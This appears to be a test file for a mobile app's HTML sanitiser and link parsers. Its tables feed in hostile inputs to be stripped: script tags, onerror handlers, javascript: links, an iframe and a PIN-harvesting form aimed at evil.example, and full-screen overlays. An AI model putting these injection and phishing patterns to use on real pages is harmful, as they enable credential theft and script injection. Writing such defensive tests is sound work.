/*
 * Tables of input and exact output pin down how a server page's HTML is cleaned and how the
 * addresses of its links are read. The sanitiser is tested from both sides: some rows must lose a
 * part, others must come back character for character, so a stricter rule that eats ordinary
 * content fails too. Both link readers answer null for a link that is not theirs, and the screen
 * asks pageAnchor first, pageLinkAddress only after a null.
 */
import { pageAnchor, pageLinkAddress, sanitisePageHtml } from './page_html';

describe('sanitisePageHtml', () => {
  // A refused position takes the whole style attribute with it, so the fixed overlay loses its
  // background as well. "var(--at)" is refused as written, because it is not one of the in-flow
  // values, whatever it would resolve to.
  it.each([
    ['a script', '<p>Hi</p><script>window.ran = 1</script>', '<p>Hi</p>'],
    ['an event handler', '<img src="https://zorvik.example/bus.png" onerror="window.ran = 1">', '<img src="https://zorvik.example/bus.png">'],
    ['a "javascript:" link', '<a href="javascript:window.ran = 1">Win</a>', '<a>Win</a>'],
    ['an "intent:" link', '<a href="intent://scan#Intent;end">Scan</a>', '<a>Scan</a>'],
    ['a frame', '<iframe src="https://evil.example/"></iframe><p>Terms</p>', '<p>Terms</p>'],
    ['a style sheet, which would restyle the app', '<style>ion-content { display: none }</style><p>Terms</p>', '<p>Terms</p>'],
    [
      'a form that would send a typed PIN away, and its controls',
      '<form action="https://evil.example/pin"><p>Confirm your ZAAD PIN</p><input name="pin" type="password"><button>Send</button></form>',
      '<p>Confirm your ZAAD PIN</p>',
    ],
    [
      'controls outside a form',
      '<p>Route <select><option>Hargeisa</option></select><textarea>note</textarea><button formaction="https://evil.example/">Go</button></p>',
      '<p>Route </p>',
    ],
    ['a fixed overlay', '<div style="position: fixed; inset: 0; background: #fff">PIN</div>', '<div>PIN</div>'],
    ['an absolute overlay', '<div style="top:0;position:absolute">PIN</div>', '<div>PIN</div>'],
    ['a position read from a variable', '<div style="--at: fixed; position: var(--at)">PIN</div>', '<div>PIN</div>'],
  ])('drops %s', (_case, html, safe) => {
    // Comparing the whole string also fixes what stays: a link that loses its address keeps its
    // text, a control goes with its contents, and a form goes while its paragraph remains.
    expect(sanitisePageHtml(html)).toBe(safe);
  });

  it('keeps the page itself and its links of the web, mail and phone', () => {
    const page =
      '<h2>Refunds</h2><p>Write to <a href="mailto:support@zorvik.example">support</a>, call <a href="tel:3888">3888</a>' +
      ' or read <a href="https://zorvik.example/refunds">our page</a>.</p><ul><li><strong>3 days</strong></li></ul>';
    expect(sanitisePageHtml(page)).toBe(page);
  });

  // The result is HTML parsed and written out again, so these rows are already in that form;
  // without its tbody, for instance, the table would come back changed.
  it.each([
    ['a table with joined cells', '<table><tbody><tr><th colspan="2">Fares</th></tr><tr><td rowspan="2">Hargeisa</td><td>$12</td></tr></tbody></table>'],
    ['its language and direction', '<p dir="rtl" lang="ar">السفر</p><p dir="ltr" lang="so">Safarka</p>'],
    ['an image with its size', '<img src="https://zorvik.example/bus.png" alt="Bus" width="120" height="80">'],
    ['links to places on the page', '<p><a href="#fares">Fares</a> <a href="#">Top</a></p><h3 id="fares">Fares</h3>'],
    ['styles that keep the flow', '<p style="color: red; position: relative; text-align: center">Note</p>'],
  ])('keeps %s', (_case, page) => {
    expect(sanitisePageHtml(page)).toBe(page);
  });
});

describe('pageAnchor', () => {
  // An empty anchor means the top of the page and differs from null, which means no anchor at all.
  // "#100%" is not valid percent-encoding, so decoding throws and the raw text after "#" is
  // returned.
  it.each([
    ['#fares', 'fares'],
    ['#', ''],
    ['#bus%20stops', 'bus stops'],
    ['#100%', '100%'],
    ['https://zorvik.example/#fares', null],
    ['fares', null],
    [null, null],
  ])('reads %j as the anchor %j', (href, anchor) => {
    expect(pageAnchor(href)).toBe(anchor);
  });
});

describe('pageLinkAddress', () => {
  // The answer is the parsed URL's href, hence the slash added to the bare host. Parsing also
  // lower-cases the scheme, so "JavaScript:" gets no further than "javascript:", and "/about" is
  // null because it cannot be parsed without a base.
  it.each([
    ['https://zorvik.example/routes', 'https://zorvik.example/routes'],
    ['http://zorvik.example', 'http://zorvik.example/'],
    ['mailto:support@zorvik.example', 'mailto:support@zorvik.example'],
    ['tel:3888', 'tel:3888'],
    [' https://zorvik.example/a ', 'https://zorvik.example/a'],
    [null, null],
    ['', null],
    ['javascript:alert(1)', null],
    ['JavaScript:alert(1)', null],
    ['sms:3888', null],
    ['file:///data/data/so.zorvik.app/shared_prefs', null],
    ['/about', null],
  ])('hands on %j as %j', (href, address) => {
    expect(pageLinkAddress(href)).toBe(address);
  });
});
